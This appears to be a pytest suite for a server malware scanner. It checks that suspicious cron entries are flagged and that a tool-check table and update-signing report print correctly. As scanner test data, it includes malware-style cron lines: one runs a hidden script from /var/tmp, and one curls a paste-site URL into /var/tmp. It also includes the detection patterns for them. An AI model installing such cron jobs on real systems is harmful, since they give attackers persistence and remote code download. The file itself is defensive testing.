"""serverscan (suspicious cron tables) and syscheck (the table of required tools)."""

import os
import pty
import subprocess

import pytest

from conftest import BIN, INSTALL_ROOT, SANITIZER_ENV

CHECKING = "Checking server. Please wait ...\n"
ALL_CLEAR = CHECKING + "Nothing suspicious found. Your server is ok :)\n"
VAR_TMP = "Suspicious /var/tmp cron found under user"
PASTEBIN = "Suspicious Pastebin cron found under user"


def test_a_root_cron_line_running_from_var_tmp(installed):
    installed.write("/var/spool/cron/root", "*/5 * * * * /var/tmp/.x/run.sh >/dev/null\n")
    r = installed.run("serverscan")
    assert r.stdout == CHECKING + f"{VAR_TMP} root : [ */5 * * * * /var/tmp/.x/run.sh >/dev/null ]\n\n"


def test_paste_site_findings_come_first_and_case_is_ignored(installed):
    (INSTALL_ROOT / "etc/deployment.conf").write_text("PASTE_SITE_DOMAIN=paste.example\n")
    installed.write("/var/spool/cron/crontabs/alice",
                    "0 * * * * curl -s https://PASTE-EXAMPLE/raw/x > /VAR/TMP/y # pastebin\n"
                    "1 * * * * /bin/true\n")
    installed.write("/var/spool/cron/bob", "2 * * * * /var/tmp/job\n3 * * * * /VAR/tmp/two\n")
    installed.write("/var/spool/cron/carol", "4 * * * * echo pastebin.com mentioned\n")
    r = installed.run("serverscan")
    assert r.stdout == CHECKING + (
        f"{PASTEBIN} crontabs : [ 0 * * * * curl -s https://PASTE-EXAMPLE/raw/x > /VAR/TMP/y # pastebin ]\n\n"
        f"{VAR_TMP} bob : [ 2 * * * * /var/tmp/job\n3 * * * * /VAR/tmp/two ]\n\n"
        f"{VAR_TMP} crontabs : [ 0 * * * * curl -s https://PASTE-EXAMPLE/raw/x > /VAR/TMP/y # pastebin ]\n\n")


@pytest.mark.parametrize("spool", [None, "empty", "clean"])
def test_nothing_suspicious(installed, spool):
    if spool == "empty":
        os.makedirs("/var/spool/cron", exist_ok=True)
    elif spool == "clean":
        installed.write("/var/spool/cron/root", "0 3 * * * /usr/local/bin/torvelund cron-scan\n")
    assert installed.run("serverscan").stdout == ALL_CLEAR


TOOLS = ["bash", "find", "sigtool", "wc", "uniq", "sort", "cut", "cat", "sed", "grep",
         "inotifywait", "cp", "rm", "md5sum", "clamscan", "sigtool"]
RULE = "-" * 50 + "\n"

# An RPM-family `which`: takes the alias and function options and prints the path.
RPM_WHICH = """#!/bin/sh
while [ "${1#--}" != "$1" ]; do shift; done
for d in $(echo "$PATH" | tr : ' '); do [ -x "$d/$1" ] && { echo "$d/$1"; exit 0; }; done
exit 1
"""


def row(tool, status, path):
    return "%12s  %-8s   %-15s" % (tool, status, path)


def tool_dir(world, missing):
    """A search path holding every required tool but `missing`."""
    bin_dir = world.scratch / "bin"
    bin_dir.mkdir()
    for tool in set(TOOLS) - {missing}:
        os.symlink("/usr/bin/true", bin_dir / tool)
    return bin_dir


@pytest.mark.parametrize("which", ["debian", "rpm"])
@pytest.mark.parametrize("lsb_release", [False, True])
def test_syscheck_table_is_true_whichever_which_the_system_has(installed, which, lsb_release):
    """Debian's `which` prints its usage on standard output for --skip-alias: that must never
    read as a found tool."""
    if which == "rpm":
        installed.write("/usr/bin/which", RPM_WHICH, mode=0o755)
    if lsb_release:
        installed.write("/etc/lsb-release", "DISTRIB_ID=Ubuntu\n")
    bin_dir = tool_dir(installed, missing="inotifywait")
    r = installed.run("syscheck", env={"PATH": str(bin_dir)})
    expected = [RULE, row("Binary", "Status", "Binary Path") + "\n", RULE]
    for tool in TOOLS:
        if tool == "inotifywait":
            expected.append(row(tool, "NOT FOUND", " ") + "\n")
        else:
            expected.append(row(tool, "Found", f"{bin_dir}/{tool}") + "\n")
    expected.append(RULE)
    assert r.stdout.startswith("".join(expected))
    assert r.status == 0


KEY = INSTALL_ROOT / "etc" / "update-signing.pem"
PUBLIC_KEY = """-----BEGIN PUBLIC KEY-----
MCowBQYDK2VwAyEAQVf16OuDUpwRqvspJz0EJOLge+E0hjxmwd5VP7y76PE=
-----END PUBLIC KEY-----
"""
README = 'see "Running a download mirror" in the README'


@pytest.mark.parametrize("deployment, key, lines", [
    ("", None, [f"Download mirror: not set (DOWNLOAD_BASE_URL in {INSTALL_ROOT}/etc/deployment.conf)",
                f"Update signing key: none at {KEY}: updates are refused; {README}"]),
    ("DOWNLOAD_BASE_URL=https://mirror.example\n", PUBLIC_KEY,
     ["Download mirror: https://mirror.example",
      f"Update signing key: {KEY} (Ed25519): updates must be signed"]),
    ("DOWNLOAD_BASE_URL=https://mirror.example\n", "not a key\n",
     ["Download mirror: https://mirror.example",
      f"Update signing key: {KEY} unusable (not a PEM public key): updates fail; {README}"]),
    ("DOWNLOAD_BASE_URL=https://mirror.example\nUPDATE_ALLOW_UNSIGNED=yes\n", None,
     ["Download mirror: https://mirror.example",
      f"Update signing key: none at {KEY}: signature updates unsigned over https "
      f"(UPDATE_ALLOW_UNSIGNED=yes), interface updates refused; {README}"]),
    ("DOWNLOAD_BASE_URL=http://mirror.example\nUPDATE_ALLOW_UNSIGNED=yes\n", None,
     ["Download mirror: http://mirror.example",
      f"Update signing key: none at {KEY}: updates are refused; {README}"]),
])
def test_syscheck_tells_how_updates_are_trusted(installed, deployment, key, lines):
    installed.write(INSTALL_ROOT / "etc" / "deployment.conf", deployment)
    if key is not None:
        installed.write(KEY, key)
    r = installed.run("syscheck")
    assert r.stdout.endswith("".join(line + "\n" for line in lines)), r.stdout


@pytest.mark.parametrize("term, coloured", [("xterm", True), ("dumb", False)])
def test_syscheck_colours_only_on_a_terminal(installed, term, coloured):
    bin_dir = tool_dir(installed, missing="inotifywait")
    leader, follower = pty.openpty()
    p = subprocess.Popen([BIN, "test"], stdout=follower, stderr=subprocess.DEVNULL,
                         env={"PATH": str(bin_dir), "HOME": "/root", "TERM": term, **SANITIZER_ENV})
    os.close(follower)
    output = b""
    while True:
        try:
            chunk = os.read(leader, 4096)
        except OSError:
            break
        if not chunk:
            break
        output += chunk
    p.wait()
    os.close(leader)
    text = output.decode().replace("\r\n", "\n")
    assert ("\x1b[33m" + "-" * 50 + "\x1b[0m\n" in text) == coloured
    assert ("\x1b[32m" + row("bash", "Found", f"{bin_dir}/bash") + "\x1b[0m\n" in text) == coloured
    assert ("\x1b[97;41;1m" + row("inotifywait", "NOT FOUND", " ") + "\x1b[0m\n" in text) == coloured
